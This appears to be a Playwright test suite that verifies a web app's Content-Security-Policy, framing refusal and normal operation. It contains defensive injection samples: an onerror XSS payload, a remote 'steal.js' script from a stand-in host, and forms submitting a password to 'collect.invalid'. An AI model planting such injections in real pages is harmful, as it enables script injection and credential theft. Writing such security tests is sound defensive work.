import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from '@playwright/test';
import { test, expect, API_BASE, DEMO_ORIGIN } from './fixtures';
import { openHome, route } from './home_support';

interface Violation {
  directive: string;
  blocked: string;
}

declare global {
  interface Window {
    __violations?: Violation[];
    __injectedRan?: boolean;
  }
}

/** Records the policy's refusals in the page, from before its first script. */
async function recordViolations(page: Page): Promise<void> {
  await page.addInitScript(() => {
    window.__violations = [];
    document.addEventListener('securitypolicyviolation', (e) =>
      window.__violations!.push({ directive: e.effectiveDirective, blocked: e.blockedURI }),
    );
  });
}

const violations = (page: Page) => page.evaluate(() => window.__violations ?? []);

test.describe('Content-Security-Policy', () => {
  test('is written from the build settings', async ({ page }) => {
    await page.goto('/');
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    const directives = new Map(
      policy!.split(';').map((d) => {
        const [name, ...sources] = d.trim().split(/\s+/);
        return [name, sources] as const;
      }),
    );
    expect(directives.get('script-src')).toEqual(["'self'"]);
    expect(directives.get('style-src')![0]).toBe("'self'");
    expect(directives.get('style-src')!.slice(1).every((s) => /^'sha256-[A-Za-z0-9+/]+=*'$/.test(s))).toBe(true);
    expect(directives.get('connect-src')).toEqual(
      expect.arrayContaining([`${API_BASE}/`, `${DEMO_ORIGIN}/update.json`, `${DEMO_ORIGIN}/ai/`]),
    );
    expect(directives.get('img-src')).toEqual(["'self'", `${DEMO_ORIGIN}/`, 'data:', 'blob:']);
    expect(directives.get('object-src')).toEqual(["'none'"]);
    expect(directives.get('base-uri')).toEqual(["'none'"]);
    expect(directives.get('form-action')).toEqual(["'none'"]);
  });

  test.describe(() => {
    test.use({ cspRefusalsExpected: true });

    test('refuses a script, a style and a request that a hostile text injects into the page', async ({ page }) => {
      await recordViolations(page);
      await page.clock.install();
      await page.goto('/');
      await expect(page.getByTestId('splash-screen')).toBeVisible();
      await page.evaluate(async (demoOrigin) => {
        window.__injectedRan = false;
        const inline = document.createElement('script');
        inline.textContent = 'window.__injectedRan = true;';
        document.body.append(inline);
        const remote = document.createElement('script');
        remote.src = 'https://scripts.invalid/steal.js';
        document.body.append(remote);
        const style = document.createElement('style');
        style.textContent = 'body { background: red; }';
        document.head.append(style);
        const holder = document.createElement('div');
        holder.innerHTML = '<img src="x" onerror="window.__injectedRan = true">';
        document.body.append(holder);
        await fetch(`${demoOrigin}/__control/health`).catch(() => undefined);
      }, DEMO_ORIGIN);
      await expect.poll(async () => (await violations(page)).map((v) => v.directive).sort()).toEqual(
        expect.arrayContaining(['connect-src', 'script-src-attr', 'script-src-elem', 'script-src-elem', 'style-src-elem']),
      );
      expect(await page.evaluate(() => window.__injectedRan)).toBe(false);
      expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).toBe('rgb(255, 255, 255)');
    });

    test('sends no form that a hostile text injects anywhere', async ({ page }) => {
      await recordViolations(page);
      const sent: string[] = [];
      page.on('request', (r) => {
        if (r.url().includes('collect.invalid')) sent.push(`${r.method()} ${r.url()}`);
      });
      await page.clock.install();
      await page.goto('/');
      await expect(page.getByTestId('splash-screen')).toBeVisible();
      const address = page.url();
      await page.evaluate(() => {
        for (const method of ['post', 'get']) {
          const form = document.createElement('form');
          form.action = `https://collect.invalid/${method}`;
          form.method = method;
          form.innerHTML = '<input name="password" value="student123">';
          document.body.append(form);
          form.submit();
        }
      });
      await expect.poll(async () => (await violations(page)).filter((v) => v.directive === 'form-action').length).toBeGreaterThan(0);
      // The page itself stays: the refused submissions started no navigation away from it.
      expect(await page.evaluate(() => [location.href, !!document.querySelector('[data-testid="splash-screen"]')])).toEqual([address, true]);
      expect(sent).toEqual([]);
    });
  });

  test('lets no page of another site frame the app', async ({ page, baseURL }) => {
    const response = await page.goto('/');
    expect(response!.headers()['content-security-policy']).toBe("frame-ancestors 'none'");
    // A page of another origin on this machine, served from a real socket: Chromium refuses a
    // page it cannot place (a fulfilled route) any frame of a loopback address on its own.
    const framer = createServer((_req, res) => {
      res.writeHead(200, { 'content-type': 'text/html' });
      res.end(`<iframe src="${baseURL}/" width="428" height="926"></iframe>`);
    });
    await new Promise<void>((resolve) => framer.listen(0, '127.0.0.1', resolve));
    try {
      await page.goto(`http://127.0.0.1:${(framer.address() as AddressInfo).port}/`);
      // Chromium puts its error page in place of a frame that the framed page's policy refuses.
      await expect.poll(() => page.frames().find((f) => f !== page.mainFrame())?.url()).toMatch(/^chrome-error:/);
      await expect(page.frameLocator('iframe').locator('#root')).toHaveCount(0);
    } finally {
      await new Promise((resolve) => framer.close(resolve));
    }
  });

  test('lets the app itself run: splash, sign-in, the dashboard with its pictures, the tabs', async ({ page, demo, seedStore }) => {
    await recordViolations(page);
    await openHome(page, seedStore, demo);
    const home = route(page, '/home_container_screen');
    await expect(home.getByTestId('lesson-card').first()).toBeVisible();
    // The profile photo comes from the back end's root address.
    await expect
      .poll(() => home.locator(`img[src^="${DEMO_ORIGIN}/"]`).evaluateAll((imgs) => imgs.some((i) => (i as HTMLImageElement).naturalWidth > 0)))
      .toBe(true);
    for (const tab of [1, 2, 3, 0]) {
      await home.getByTestId(`bottom-tab-${tab}`).click();
    }
    await expect(home.getByTestId('home-page')).toBeVisible();
    expect(await violations(page)).toEqual([]);
  });
});
